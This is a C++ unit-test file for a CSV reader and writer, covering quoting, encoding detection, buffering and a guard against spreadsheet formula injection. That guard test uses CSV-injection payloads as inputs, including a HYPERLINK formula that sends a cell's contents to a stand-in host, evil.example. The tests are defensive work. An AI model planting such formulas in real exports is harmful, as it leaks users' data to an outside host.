// The CSV layer of the batch mode: the records read from a table of small files, the same records
// whatever the size of the reads, the encoding each file decides, the bytes the writer makes and
// a write read back, and the validity checks of UTF-8 and CP932.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <unistd.h>

#include <algorithm>
#include <cerrno>
#include <cstdio>
#include <string>
#include <vector>

#include "batch/csv.hpp"
#include "fuzz/csv_records.hpp"

using batch::Encoding;

namespace {

using Fields = std::vector<std::string>;

using fuzz::File;
using fuzz::Record;

// A source that hands out at most `chunk` bytes per read.
batch::Source chunks_of(std::string_view bytes, std::size_t chunk) { return fuzz::pieces_of(bytes, {chunk}); }

// Drives one Reader to the end of its input and gathers what the tests compare. One Row is passed
// to every next() call and its storage is reused, so each record is copied out through
// fuzz::record_of before the next call overwrites it. The default chunk lets a read fill the
// reader's whole buffer; smaller values move the places where the input is cut.
File read_all(std::string_view bytes, std::size_t chunk = batch::Reader::buffer_size,
              Encoding forced = Encoding::unknown) {
    batch::Reader reader(chunks_of(bytes, chunk), forced);
    File f;
    batch::Row row;
    while (reader.next(row)) {
        f.records.push_back(fuzz::record_of(row));
    }
    // A caller that looks at the row after next() has returned false must find no fields left over
    // from the last record, and asking again must neither fail nor start over.
    EXPECT_EQ(row.size(), 0u) << "the end of input leaves the row empty";
    EXPECT_FALSE(reader.next(row)) << "the end of input stays the end";
    // Asked after the loop because both are found out by reading: a file of ASCII records leaves
    // the encoding unknown until some record shows other bytes.
    f.encoding = reader.encoding();
    f.bom = reader.bom();
    return f;
}

// Drops the numbers, lines and flags of the records, so that a table of expected texts can be
// compared on its own.
std::vector<Fields> fields_of(const File& f) {
    std::vector<Fields> out;
    for (const Record& r : f.records) out.push_back(r.fields);
    return out;
}

// Makes bytes readable in a failure message: 20 to 7E stay as they are, others become \xHH, so
// "a\n" shows as a\x0A. The loop variable is unsigned because a negative char would be printed by
// %02X as eight digits and cut off by the small buffer.
std::string shown(std::string_view bytes) {
    std::string s;
    for (unsigned char c : bytes) {
        if (c >= 0x20 && c < 0x7F) s += static_cast<char>(c);
        else {
            char hex[8];
            std::snprintf(hex, sizeof hex, "\\x%02X", c);
            s += hex;
        }
    }
    return s;
}

// One small file and what the reader must make of it. The defaults describe a plain ASCII file
// without a mark, so a row names the last three members only where it differs.
struct ReadCase {
    const char* what;
    std::string file;
    std::vector<Fields> records;
    std::vector<std::uint64_t> lines;  // physical line of each record
    Encoding encoding = Encoding::unknown;
    bool bom = false;
    bool last_unterminated = false;
};

// 流量 (flow rate) in CP932 and in UTF-8; the UTF-8 bytes happen to be valid CP932 as well.
const std::string flow_cp932 = "\x97\xAC\x97\xCA";
const std::string flow_utf8 = "\xE6\xB5\x81\xE9\x87\x8F";
const std::string bom = "\xEF\xBB\xBF";

const std::vector<ReadCase>& read_cases() {
    static const std::vector<ReadCase> cases = {
        {"LF line ends", "tag,dp,p\nFT-1,250,3.5\n", {{"tag", "dp", "p"}, {"FT-1", "250", "3.5"}},
         {1, 2}},
        {"last line without its end", "a,b\nc,d", {{"a", "b"}, {"c", "d"}}, {1, 2}},
        {"CR LF line ends", "a,b\r\nc,d\r\n", {{"a", "b"}, {"c", "d"}}, {1, 2}},
        {"CR LF, last line without its end", "a,b\r\nc,d", {{"a", "b"}, {"c", "d"}}, {1, 2}},
        {"a CR closing the file", "a,b\r", {{"a", "b"}}, {1}},
        {"quoted fields", "\"a\",\"b c\"\n", {{"a", "b c"}}, {1}},
        {"doubled quotes", "\"say \"\"hi\"\"\",\"\"\"\"\n", {{"say \"hi\"", "\""}}, {1}},
        {"comma and LF inside quotes", "\"1,5\",\"two\nlines\"\nnext\n",
         {{"1,5", "two\nlines"}, {"next"}}, {1, 3}},
        {"CR LF inside quotes is data", "\"a\r\nb\",c\r\n", {{"a\r\nb", "c"}}, {1}},
        {"a lone CR outside quotes is data in a file of LF line ends", "x\na\rb,c\r\rd\r\n",
         {{"x"}, {"a\rb", "c\r\rd"}}, {1, 2}},
        {"CR line ends", "a,b\rc,d\r", {{"a", "b"}, {"c", "d"}}, {1, 2}},
        {"CR line ends: LF and CR LF end a record too", "a\rb\nc\r\nd", {{"a"}, {"b"}, {"c"}, {"d"}},
         {1, 2, 3, 5}},
        {"CR line ends: a CR inside quotes counts a line", "\"x\ry\",z\rw\r", {{"x\ry", "z"}, {"w"}},
         {1, 3}},
        {"a CR inside quotes does not decide the line ends", "\"a\rb\"\nc\rd\n", {{"a\rb"}, {"c\rd"}},
         {1, 2}},
        {"quote closed at the very end", "a,\"b\"", {{"a", "b"}}, {1}},
        {"blank lines are skipped", "\na\n\n\r\nb\n\n", {{"a"}, {"b"}}, {2, 5}},
        {"empty fields", ",\n,,x\na,\n", {{"", ""}, {"", "", "x"}, {"a", ""}}, {1, 2, 3}},
        {"one quoted empty field is a record", "\"\"\n\n\"\"", {{""}, {""}}, {1, 3}},
        {"blanks are a field, not a blank line", " \n\t\n", {{" "}, {"\t"}}, {1, 2}},
        {"empty file", "", {}, {}},
        {"only blank lines", "\n\r\n\n\r", {}, {}},
        {"all ASCII: encoding unknown", "tag,unit\nFT-1,kg/h\n", {{"tag", "unit"}, {"FT-1", "kg/h"}},
         {1, 2}},
        {"BOM: UTF-8, removed from the first field", bom + "tag,v\r\nx,1\r\n",
         {{"tag", "v"}, {"x", "1"}}, {1, 2}, Encoding::utf8, true},
        {"BOM before a quoted field", bom + "\"t,g\"\n", {{"t,g"}}, {1}, Encoding::utf8, true},
        {"BOM alone", bom, {}, {}, Encoding::utf8, true},
        {"BOM before CP932 bytes still says UTF-8", bom + flow_cp932 + "\n", {{flow_cp932}}, {1},
         Encoding::utf8, true},
        {"the first two bytes of a BOM are data", "\xEF\xBB", {{"\xEF\xBB"}}, {1}, Encoding::cp932},
        {"CP932 file", "tag,name\nFT-1," + flow_cp932 + "\n",
         {{"tag", "name"}, {"FT-1", flow_cp932}}, {1, 2}, Encoding::cp932},
        {"half-width katakana decide CP932", "\xB1\xB2\n", {{"\xB1\xB2"}}, {1}, Encoding::cp932},
        {"UTF-8 file: the first non-ASCII record decides", "tag\n" + flow_utf8 + "\n" + flow_cp932,
         {{"tag"}, {flow_utf8}, {flow_cp932}}, {1, 2, 3}, Encoding::utf8},
        {"CP932 decided first stays", "a\n\"x," + flow_cp932 + "\"\n" + flow_utf8 + "\n",
         {{"a"}, {"x," + flow_cp932}, {flow_utf8}}, {1, 2, 3}, Encoding::cp932},
        {"valid UTF-8 in one field, CP932 in another: the record is CP932",
         flow_utf8 + "," + flow_cp932 + "\n", {{flow_utf8, flow_cp932}}, {1}, Encoding::cp932},
        {"unterminated quote at the end", "a,b\n\"c,d\ne", {{"a", "b"}, {"c,d\ne"}}, {1, 2},
         Encoding::unknown, false, true},
        {"unterminated empty quote at the end", "a,\"", {{"a", ""}}, {1}, Encoding::unknown, false,
         true},
        {"a repeated BOM is one", bom + bom + bom + "a,b\n", {{"a", "b"}}, {1}, Encoding::utf8, true},
        // UTF-16: FF FE little endian, FE FF big endian; U+6D41 is 流 (E6 B5 81), U+1D11E the
        // surrogate pair D834 DD1E (F0 9D 84 9E), U+FFFD (EF BF BD) stands for what is not UTF-16.
        {"UTF-16 LE", std::string("\xFF\xFE" "a\0,\0b\0\r\0\n\0c\0\n\0", 16), {{"a", "b"}, {"c"}}, {1, 2},
         Encoding::utf8, true},
        {"UTF-16 BE with a surrogate pair", std::string("\xFE\xFF" "\x6D\x41\0,\xD8\x34\xDD\x1E\0\n", 12),
         {{"\xE6\xB5\x81", "\xF0\x9D\x84\x9E"}}, {1}, Encoding::utf8, true},
        {"UTF-16: a lone surrogate and an odd last byte", std::string("\xFF\xFE" "\0\xD8,\0x\0y", 9),
         {{"\xEF\xBF\xBD", "x\xEF\xBF\xBD"}}, {1}, Encoding::utf8, true},
        // A low surrogate (DC00 to DFFF) is the second half of a pair: alone, even before another
        // low one, it stands for no character.
        {"UTF-16: lone low surrogates", std::string("\xFF\xFE" "\x00\xDC\xFF\xDF,\0a\0", 10),
         {{"\xEF\xBF\xBD\xEF\xBF\xBD", "a"}}, {1}, Encoding::utf8, true},
        {"UTF-16 with a BOM after its own", std::string("\xFF\xFE\xFF\xFE" "a\0", 6), {{"a"}}, {1},
         Encoding::utf8, true},
    };
    return cases;
}

// Holds each file of the table, read in full buffers, against its expected records. The test of
// small reads relies on this one, since it compares only with the result of a full read.
TEST(CsvReader, TableOfFiles) {
    for (const ReadCase& c : read_cases()) {
        const File f = read_all(c.file);
        EXPECT_EQ(fields_of(f), c.records) << c.what;
        EXPECT_EQ(f.encoding, c.encoding) << c.what;
        EXPECT_EQ(f.bom, c.bom) << c.what;
        // Must stop the test on a mismatch, because the loop below indexes c.lines by record.
        ASSERT_EQ(f.records.size(), c.lines.size()) << c.what;
        for (std::size_t i = 0; i < f.records.size(); ++i) {
            const Record& r = f.records[i];
            // The number counts the records handed out, not the lines: a blank line that is
            // skipped takes no number, though it does move the line of the record after it.
            EXPECT_EQ(r.number, i + 1) << c.what;
            EXPECT_EQ(r.line, c.lines[i]) << c.what << ", record " << i + 1;
            // Only the last record can carry the flag, since an open quote takes in everything up
            // to the end of the file, commas and line ends included.
            EXPECT_EQ(r.unterminated_quote, c.last_unterminated && i + 1 == f.records.size())
                << c.what << ", record " << i + 1;
            // No file of the table has text after a closing quote, so a flag here would mean that
            // a doubled quote or a line end was taken for such text.
            EXPECT_FALSE(r.stray_quote) << c.what;
        }
    }
}

// Compares whole records, with their numbers, lines and flags, not just the texts. A reader that
// looks one byte ahead within its buffer, but forgets its state when the buffer runs out, passes
// the table above and fails here.
TEST(CsvReader, SmallReadsGiveTheSameRecords) {
    for (const ReadCase& c : read_cases()) {
        const File whole = read_all(c.file);
        // Reads of 1 separate every CR from its LF and every quote from its double. Reads of 2 cut
        // a UTF-8 mark after its second byte, reads of 3 end exactly behind it, and 7 shifts the
        // cuts against the other sizes.
        for (std::size_t chunk : {1, 2, 3, 7}) {
            const File f = read_all(c.file, chunk);
            EXPECT_EQ(f.records, whole.records) << c.what << ", reads of " << chunk;
            EXPECT_EQ(f.encoding, whole.encoding) << c.what << ", reads of " << chunk;
            EXPECT_EQ(f.bom, whole.bom) << c.what << ", reads of " << chunk;
        }
    }
}

// Records across many 64 KiB buffers, a quoted field longer than one buffer, and reads of sizes
// that put every boundary elsewhere.
TEST(CsvReader, FileOfManyBuffers) {
    // The header ends in CR LF and the rows below mix CR LF with LF, so both forms of line end
    // fall on buffer boundaries within one file.
    std::string file = "tag,note,value\r\n";
    std::vector<Fields> expected = {{"tag", "note", "value"}};
    for (int i = 0; i < 20000; ++i) {
        const std::string tag = "FT-" + std::to_string(i);
        if (i == 7000) {
            const std::string huge(200000, 'x');
            // The field is longer than three buffers and closes with a doubled quote and a line
            // feed still inside the quotes. It must come back as the x's, one quote and the LF,
            // with its end far from the buffer in which it opened.
            file += tag + ",\"" + huge + "\"\"\n\"," + std::to_string(i) + "\r\n";
            expected.push_back({tag, huge + "\"\n", std::to_string(i)});
        } else if (i % 3 == 0) {
            file += tag + ",\"a,\"\"b\"\"\"," + std::to_string(i) + "\n";
            expected.push_back({tag, "a,\"b\"", std::to_string(i)});
        } else {
            file += tag + ",," + std::to_string(i) + "\r\n";
            expected.push_back({tag, "", std::to_string(i)});
        }
    }
    // Guards the purpose of the test: if the rows were shortened or the buffer enlarged, the file
    // might fit in a few reads and the boundaries would go untested.
    ASSERT_GT(file.size(), 4 * batch::Reader::buffer_size);
    const File whole = read_all(file);
    EXPECT_EQ(fields_of(whole), expected);
    EXPECT_EQ(whole.records.back().line, 20002u) << "the quoted LF counts as a line";
    // 4093 does not divide the buffer size, so the cuts drift through the file, and one byte less
    // than a buffer makes a read come up just short of filling it.
    for (std::size_t chunk : {std::size_t{1}, std::size_t{4093}, batch::Reader::buffer_size - 1})
        EXPECT_EQ(read_all(file, chunk).records, whole.records) << "reads of " << chunk;
}

TEST(CsvReader, QuotedFlagsAndStrayQuotes) {
    // The first line end is CR LF, so the lone CR in the second record is data. A quote inside a
    // field that did not begin with one is kept, as in c"d; after a closing quote the rest is
    // appended, so "e"f gives ef.
    const File f = read_all("\"a\",b,\"\",c\"d,\"e\"f,\"g\"\r\n\"h\"\ri\n");
    ASSERT_EQ(f.records.size(), 2u);
    EXPECT_EQ(f.records[0].fields, (Fields{"a", "b", "", "c\"d", "ef", "g"}));
    // One flag for each field, which lets a caller tell "" from a bare empty field although both
    // have the same text.
    EXPECT_EQ(f.records[0].quoted, (std::vector<bool>{true, false, true, false, true, true}));
    EXPECT_TRUE(f.records[0].stray_quote);
    EXPECT_EQ(f.records[1].fields, (Fields{"h\ri"}));
    EXPECT_TRUE(f.records[1].stray_quote) << "a lone CR after the closing quote";

    // The counterpart of the lone CR above: the reader has to see the byte after the CR before it
    // can call the quote stray.
    const File clean = read_all("\"a\",\"b\"\r\n");
    EXPECT_FALSE(clean.records[0].stray_quote) << "CR LF after a closing quote is the line end";
}

// encoding() is asked between records here, as a caller that streams would do. Its answer can
// change from unknown to an encoding while the file is read, but the ASCII record after the
// deciding one must not set it back.
TEST(CsvReader, EncodingIsDecidedByTheRecordThatShowsIt) {
    const std::string file = "tag,name\nFT-1," + flow_cp932 + "\nFT-2,x\n";
    batch::Reader reader(chunks_of(file, 5));
    batch::Row row;
    ASSERT_TRUE(reader.next(row));
    EXPECT_EQ(reader.encoding(), Encoding::unknown) << "after the ASCII header";
    ASSERT_TRUE(reader.next(row));
    EXPECT_EQ(reader.encoding(), Encoding::cp932);
    ASSERT_TRUE(reader.next(row));
    EXPECT_EQ(reader.encoding(), Encoding::cp932);
}

// Each file would give another answer if nothing were forced: the first holds valid UTF-8, the
// second bytes that are not UTF-8, and the third only ASCII, which would leave the encoding
// unknown.
TEST(CsvReader, ForcedEncodingIsKept) {
    EXPECT_EQ(read_all("a\n" + flow_utf8 + "\n", 64, Encoding::cp932).encoding, Encoding::cp932);
    EXPECT_EQ(read_all("a\n" + flow_cp932 + "\n", 64, Encoding::utf8).encoding, Encoding::utf8);
    EXPECT_EQ(read_all("ascii\n", 64, Encoding::utf8).encoding, Encoding::utf8);
    // Unforced, this mark would decide for UTF-8. With CP932 forced the encoding stays, yet bom()
    // still reports the mark, so the two answers have to be read separately.
    const File marked = read_all(bom + "a\n", 64, Encoding::cp932);
    EXPECT_EQ(marked.encoding, Encoding::cp932);
    EXPECT_TRUE(marked.bom);
    EXPECT_EQ(fields_of(marked), (std::vector<Fields>{{"a"}})) << "the mark is removed all the same";
    EXPECT_EQ(fields_of(read_all(bom + bom + "a\n", 64, Encoding::cp932)), (std::vector<Fields>{{bom + "a"}}))
        << "read as CP932, a second mark is data";
    // UTF-16 input is handed out converted to UTF-8, so reporting CP932 would misdescribe the
    // bytes in the row.
    EXPECT_EQ(read_all("\xFF\xFE" + std::string("a\0", 2), 64, Encoding::cp932).encoding, Encoding::utf8)
        << "a UTF-16 mark decides over the encoding forced";

    // A forced encoding is known from construction, before next() has touched the source.
    batch::Reader before_any_read(chunks_of("", 1), Encoding::utf8);
    EXPECT_EQ(before_any_read.encoding(), Encoding::utf8);
}

// Where an unterminated quote opened, and the lines its field holds to the end of the file.
TEST(CsvReader, UnterminatedQuoteSaysWhereItOpened) {
    struct Case {
        const char* file;
        std::uint64_t line, quote_line, quote_lines;
    } cases[] = {
        {"h\n\"a\nb\nc\n", 2, 2, 3},
        {"h\nx,\"a\nb", 2, 2, 2},
        {"h\n\"x\ny\",\"a", 2, 3, 1},
        {"h\r\"a\rb\r", 2, 2, 2},
        {"\"", 1, 1, 1},
    };
    for (const Case& c : cases) {
        batch::Reader reader(chunks_of(c.file, 2));
        batch::Row row;
        // Stops with the flagged record still in the row. Another call would reach the end of
        // input and empty it, and the checks below would have nothing to look at.
        while (reader.next(row) && !row.unterminated_quote) {}
        EXPECT_TRUE(row.unterminated_quote) << shown(c.file);
        EXPECT_EQ(row.line, c.line) << shown(c.file);
        EXPECT_EQ(row.quote_line, c.quote_line) << shown(c.file);
        EXPECT_EQ(row.quote_lines, c.quote_lines) << shown(c.file);
    }
}

// The separator found from the first record: the candidate whose fields score highest, comma
// on a tie; and rows of empty or blank cells skipped when asked.
TEST(CsvReader, SeparatorFoundAndEmptyRowsSkipped) {
    // For "A;B" the semicolon gives two known names and the comma none. In the third file the
    // comma finds A and B beside the quoted field, while the semicolon, being inside quotes,
    // separates nothing. "A" scores the same with any separator, and "x;y" scores nothing, so both
    // fall to the comma. In the last file the two lines without content must neither settle the
    // separator nor appear as records.
    struct Case {
        const char* file;
        char separator;
        std::vector<Fields> records;
    } cases[] = {
        {"A;B\n1,5;2\n", ';', {{"A", "B"}, {"1,5", "2"}}},
        {"A\tB,x\n", '\t', {{"A", "B,x"}}},
        {"\"A;B\",A,B\n", ',', {{"A;B", "A", "B"}}},
        {"A\n", ',', {{"A"}}},
        {"x;y\n", ',', {{"x;y"}}},
        {"A,B\n,\n , \t\n\"\",\"\"\n\nc,d\n", ',', {{"A", "B"}, {"c", "d"}}},
        {";;\n\t;\"\"\nA;B\n", ';', {{"A", "B"}}},
    };
    for (const Case& c : cases) {
        batch::Dialect d;
        // Zero asks the reader to find the separator itself; score then rates the first record as
        // each candidate would split it.
        d.separator = 0;
        d.skip_empty = true;
        d.score = [](const batch::Row& r) {
            return static_cast<int>(std::count_if(r.fields().begin(), r.fields().end(),
                                                  [](std::string_view f) { return f == "A" || f == "B"; }));
        };
        // The choice needs the whole first record, which with reads of one byte arrives in many
        // pieces, so it must not be made from what the first read happens to hold.
        for (std::size_t chunk : {std::size_t{1}, batch::Reader::buffer_size}) {
            batch::Reader reader(chunks_of(c.file, chunk), d);
            batch::Row row;
            std::vector<Fields> records;
            while (reader.next(row)) {
                records.emplace_back(row.fields().begin(), row.fields().end());
                // Rows that are skipped take no number: in the sixth file c,d is record 2 although
                // four lines without content stand before it.
                EXPECT_EQ(row.number, records.size()) << shown(c.file);
            }
            EXPECT_EQ(records, c.records) << shown(c.file);
            EXPECT_EQ(reader.separator(), c.separator) << shown(c.file);
        }
    }
    // The last record is one empty field behind an open quote. If it were skipped as empty, the
    // caller would not learn that the file was cut short.
    batch::Dialect d;
    d.skip_empty = true;
    batch::Reader reader(chunks_of("a\n\"", 1), d);
    batch::Row row;
    ASSERT_TRUE(reader.next(row));
    ASSERT_TRUE(reader.next(row)) << "an unterminated quote is not an empty row";
    EXPECT_TRUE(row.unterminated_quote);
}

// A source that has given its end of input is not read again, also by the UTF-16 reading.
TEST(CsvReader, TheSourceIsNotReadAfterItsEnd) {
    // The files end in different states: after a line end, inside a record, right after a UTF-16
    // mark and after a UTF-16 character. A source such as a terminal may wait for fresh input when
    // read again after its end, so a second read could hang the program.
    for (const std::string& file : {std::string("a\n"), bom + "a", std::string("\xFF\xFE"), std::string("\xFF\xFE" "a\0", 4),
                                   std::string("\xFE\xFF\0a\0\n\0b", 8)}) {
        for (std::size_t chunk : {std::size_t{1}, batch::Reader::buffer_size}) {
            std::string_view left = file;
            bool ended = false;
            // A count of zero is how a source says that its input has ended; from then on any call
            // fails the test. The captured variables are declared before the reader and so outlive
            // it.
            batch::Reader reader([&](char* buf, std::size_t n) {
                EXPECT_FALSE(ended) << shown(file) << ", reads of " << chunk;
                const std::size_t k = std::min({n, chunk, left.size()});
                left.copy(buf, k);
                left.remove_prefix(k);
                ended = k == 0;
                return k;
            });
            batch::Row row;
            while (reader.next(row)) {}
            EXPECT_FALSE(reader.next(row));
        }
    }
}

// Once the longest record has been read, a row passed back keeps its storage.
TEST(CsvReader, RowStorageIsReused) {
    // The longest record comes first, so the shorter ones after it need no more room and must land
    // at the same addresses. The same reuse means that views taken from a row are not to be kept
    // across the next call.
    batch::Reader reader(chunks_of("aaaaaaaaaaaaaaaaaaaa,bbbbbbbbbbbbbbbbbbbbbbbbbbbbbbbb\nc,d\ne,f\n", 64));
    batch::Row row;
    ASSERT_TRUE(reader.next(row));
    const char* bytes = row[0].data();
    const std::string_view* fields = row.fields().data();
    while (reader.next(row)) {
        EXPECT_EQ(row[0].data(), bytes);
        EXPECT_EQ(row.fields().data(), fields);
    }
}

TEST(CsvReader, FileDescriptorAndItsReadError) {
    // An array and not a pointer to a literal, because mkstemp writes the name it chose over the
    // X's.
    char path[] = "/tmp/csv_test_XXXXXX";
    const int fd = ::mkstemp(path);
    ASSERT_GE(fd, 0);
    const std::string file = "a,\"b\nc\"\n";
    ASSERT_EQ(::write(fd, file.data(), file.size()), static_cast<ssize_t>(file.size()));
    // Writing left the offset at the end of the file; without going back the reader would see an
    // empty input.
    ASSERT_EQ(::lseek(fd, 0, SEEK_SET), 0);
    int error = 0;
    {
        batch::Reader reader(batch::fd_source(fd, error));
        batch::Row row;
        ASSERT_TRUE(reader.next(row));
        EXPECT_EQ(row[1], "b\nc");
        EXPECT_FALSE(reader.next(row));
    }
    EXPECT_EQ(error, 0);
    ::close(fd);
    ::unlink(path);

    // The descriptor is closed by now, so its first read fails. next() returns false just as at an
    // ordinary end of input, so a caller has to look at the error variable to tell a broken read
    // from a finished file.
    batch::Reader closed(batch::fd_source(fd, error));
    batch::Row row;
    EXPECT_FALSE(closed.next(row));
    EXPECT_EQ(error, EBADF);
}

// ---------------------------------------------------------------------------------------------
// Writer

batch::Sink into(std::string& out) {
    // A sink returns 0 for success and an errno value for failure. This one holds a reference, and
    // a Writer also writes from its destructor, so the string has to be declared before the Writer
    // that fills it.
    return [&out](const char* p, std::size_t n) {
        out.append(p, n);
        return 0;
    };
}

struct WriteCase {
    std::vector<std::string_view> fields;
    const char* bytes;
};

TEST(CsvWriter, QuotesOnlyWhatNeedsIt) {
    // A field is quoted for a separator, a quote, a CR or an LF, but not for blanks or for a
    // backslash, which can be the second byte of a CP932 character. The single empty field and the
    // record without fields must differ, as the reader skips a bare line end. The marks are quoted
    // because at the start of a file the reader would remove or decode them.
    const WriteCase cases[] = {
        {{"a", "b"}, "a,b\n"},
        {{" lead", "trail ", "x'y"}, " lead,trail ,x'y\n"},
        {{"1,5"}, "\"1,5\"\n"},
        {{"say \"hi\""}, "\"say \"\"hi\"\"\"\n"},
        {{"\""}, "\"\"\"\"\n"},
        {{"two\nlines", "cr\r"}, "\"two\nlines\",\"cr\r\"\n"},
        {{"", ""}, ",\n"},
        {{"a", ""}, "a,\n"},
        {{""}, "\"\"\n"},  // a bare line end would read as a blank line
        {{}, "\n"},
        {{"\xEF\xBB\xBFx", "y"}, "\"\xEF\xBB\xBFx\",y\n"},  // would read as a byte order mark
        {{"\xFF\xFEx"}, "\"\xFF\xFEx\"\n"},  // would read as UTF-16
        {{"\xFE\xFFx"}, "\"\xFE\xFFx\"\n"},
        {{"\x97\xAC\x97\xCA", "\x95\x5C"}, "\x97\xAC\x97\xCA,\x95\x5C\n"},  // bytes as they are
    };
    for (const WriteCase& c : cases) {
        std::string out;
        batch::Writer w(into(out));
        w.record(std::span<const std::string_view>(c.fields));
        // The Writer collects its output in a buffer, so the string may still be empty before the
        // flush.
        EXPECT_TRUE(w.flush());
        EXPECT_EQ(shown(out), shown(c.bytes));
    }
}

// What needs quotes depends on the separator in use: with a semicolon, 1,5 stays bare and a;b is
// quoted.
TEST(CsvWriter, TheSeparatorOfTheInput) {
    const struct {
        char separator;
        std::vector<std::string_view> fields;
        std::string bytes;
    } cases[] = {
        {';', {"1,5", "a;b", "x"}, "1,5;\"a;b\";x\n"},
        {'\t', {"a\tb", "c,d", "e;f"}, "\"a\tb\"\tc,d\te;f\n"},
    };
    for (const auto& c : cases) {
        std::string out;
        batch::Writer w(into(out), false, c.separator);
        w.record(std::span<const std::string_view>(c.fields));
        EXPECT_TRUE(w.flush());
        EXPECT_EQ(shown(out), shown(c.bytes));
    }
}

// OWASP's CSV injection: text cells whose first byte is = + - @ TAB or CR, after any NUL or
// other control bytes that a spreadsheet drops, get a leading ' before those bytes; plain numbers
// as F10.0 reads them stay bare, and so does a cell that begins with a blank (a spreadsheet takes
// it as text); and the ' read back is removed.
TEST(CsvWriter, FormulaGuard) {
    using namespace std::string_view_literals;
    const struct {
        std::string_view cell, guarded;
    } cases[] = {
        {"=HYPERLINK(\"http://x\")", "\"'=HYPERLINK(\"\"http://x\"\")\""},
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\""},
        {"\0=1+1"sv, "'\0=1+1"sv},
        {"\0\0@x"sv, "'\0\0@x"sv},
        {"\x01=", "'\x01="},
        {"\x1F\x7F-A1", "'\x1F\x7F-A1"},
        {"\x01\tx", "'\x01\tx"},
        {"\t=", "'\t="},
        {" =1+1", " =1+1"},
        {"\x01 =1+1", "\x01 =1+1"},
        {"\x01" "AIR", "\x01" "AIR"},
        {"=1+1", "'=1+1"},
        {"+J-1", "'+J-1"},
        {"-AIR", "'-AIR"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tT", "'\tT"},
        {"\rS", "\"'\rS\""},
        {"=", "'="},
        {"-1,5", "\"'-1,5\""},  // F10.0 would stop at the comma
        {"-", "'-"},
        {"-12.5", "-12.5"},
        {"+3", "+3"},
        {"-1E3", "-1E3"},
        {"-1.5D3", "-1.5D3"},
        {"AIR", "AIR"},
        {"x=1", "x=1"},
        {"", ""},
    };
    for (const auto& c : cases) {
        std::string out;
        batch::Writer w(into(out), false, ',', true);
        w.text(c.cell);
        w.field(c.cell);
        w.end_record();
        EXPECT_TRUE(w.flush());
        EXPECT_EQ(shown(out.substr(0, c.guarded.size())), shown(c.guarded));
        const File back = read_all(out);
        ASSERT_EQ(back.records.size(), 1u);
        EXPECT_EQ(shown(std::string(batch::unguarded(back.records[0].fields[0]))), shown(c.cell))
            << "the guard read back";
        EXPECT_EQ(back.records[0].fields[1], c.cell) << "field() never guards";
    }
    std::string out;
    batch::Writer w(into(out), false, ',', false);
    w.text("=1+1");
    w.end_record();
    EXPECT_TRUE(w.flush());
    EXPECT_EQ(out, "=1+1\n") << "without the guard";
    EXPECT_EQ(batch::unguarded("'=x"), "=x");
    EXPECT_EQ(batch::unguarded("'x"), "'x");
    EXPECT_EQ(batch::unguarded("'"), "'");
    EXPECT_EQ(batch::unguarded("''=x"), "''=x");
    EXPECT_EQ(batch::unguarded("'\x01=x"), "\x01=x");
    EXPECT_EQ(batch::unguarded("' =x"), "' =x");
}

TEST(CsvWriter, ByteOrderMarkAndFieldByField) {
    std::string out;
    batch::Writer w(into(out), true);
    // The reader drops repeated marks until it meets another byte; the opening quote is that byte
    // and keeps the field's own mark. The second record starts with a mark as well but stays bare,
    // since marks matter only at the start of the file.
    w.field("\xEF\xBB\xBFx");  // quoted: after a mark, the reader removes a repeated mark
    w.field("1");
    w.end_record();
    w.record({"\xEF\xBB\xBFy"});
    EXPECT_TRUE(w.flush());
    EXPECT_EQ(shown(out), shown("\xEF\xBB\xBF\"\xEF\xBB\xBFx\",1\n\xEF\xBB\xBFy\n"));
    EXPECT_EQ(fields_of(read_all(out)),
              (std::vector<Fields>{{"\xEF\xBB\xBFx", "1"}, {"\xEF\xBB\xBFy"}}));
}

TEST(CsvWriter, WhatIsWrittenReadsBack) {
    // Picked for what is easily lost on the way: a lone empty field, cells made of quotes, line
    // ends as data, bytes of mixed encodings, NULs, and fields longer than the buffer of either
    // side, one of them consisting of separators alone.
    const std::vector<Fields> records = {
        {"tag", "note", "value"},
        {""},
        {"", ""},
        {"\"", "\"\"", "a\"b", "\"q\""},
        {"x\r\ny", "\r", "\n", ",", " "},
        {bom + "first"},
        {flow_cp932, flow_utf8, "\xFF\x80"},
        {std::string(100000, ','), std::string("\0\0", 2), std::string(70000, 'u')},
    };
    for (bool mark : {false, true}) {
        std::string out;
        batch::Writer w(into(out), mark);
        for (const Fields& r : records) {
            std::vector<std::string_view> views(r.begin(), r.end());
            w.record(views);
        }
        ASSERT_TRUE(w.flush());
        for (std::size_t chunk : {std::size_t{1}, batch::Reader::buffer_size}) {
            const File back = read_all(out, chunk);
            EXPECT_EQ(fields_of(back), records) << "mark " << mark << ", reads of " << chunk;
            EXPECT_EQ(back.bom, mark);
            // What the Writer makes must read back without leaning on the reader's tolerance for
            // malformed quotes.
            for (const Record& r : back.records) EXPECT_FALSE(r.unterminated_quote || r.stray_quote);
        }
    }
}

TEST(CsvWriter, BuffersAndReportsTheFirstFailure) {
    std::vector<std::size_t> writes;
    std::string out;
    {
        // The sink notes the size of each write. The Writer lives in its own block so that its
        // destructor has run before the total is checked.
        batch::Writer w([&](const char* p, std::size_t n) {
            writes.push_back(n);
            out.append(p, n);
            return 0;
        });
        const std::string field(1000, 'v');
        for (int i = 0; i < 100; ++i) w.record({field});
        ASSERT_EQ(writes.size(), 1u) << "100 kB in pieces of up to 64 KiB";
        EXPECT_LE(writes[0], batch::Writer::buffer_size);
        // A field of 1000 bytes can take 2003: each byte a doubled quote, two enclosing quotes and
        // a separator. At 64 KiB, 64 records fill 64064 bytes and leave 1472, too little for that
        // worst case, so the buffer is written out although the actual field would fit.
        EXPECT_GT(writes[0], batch::Writer::buffer_size - 2 * field.size() - 3)
            << "written out only when the next field might not fit";
    }
    EXPECT_EQ(out.size(), 100u * 1001u) << "the destructor writes out the rest";

    int calls = 0;
    // Fails on each call, like a full disk. record() only fills the buffer, so the failure comes
    // to light at flush(). After it the Writer must stay failed and keep the first error: writing
    // later data behind a lost piece would leave a gap in the file that nobody notices.
    batch::Writer w([&](const char*, std::size_t) {
        ++calls;
        return ENOSPC;
    });
    w.record({"a"});
    EXPECT_FALSE(w.flush());
    EXPECT_EQ(w.error(), ENOSPC);
    w.record({"b"});
    EXPECT_FALSE(w.flush());
    EXPECT_EQ(w.error(), ENOSPC);
    EXPECT_EQ(calls, 1) << "nothing is written after a failure";
}

TEST(CsvWriter, FileDescriptor) {
    int fds[2];
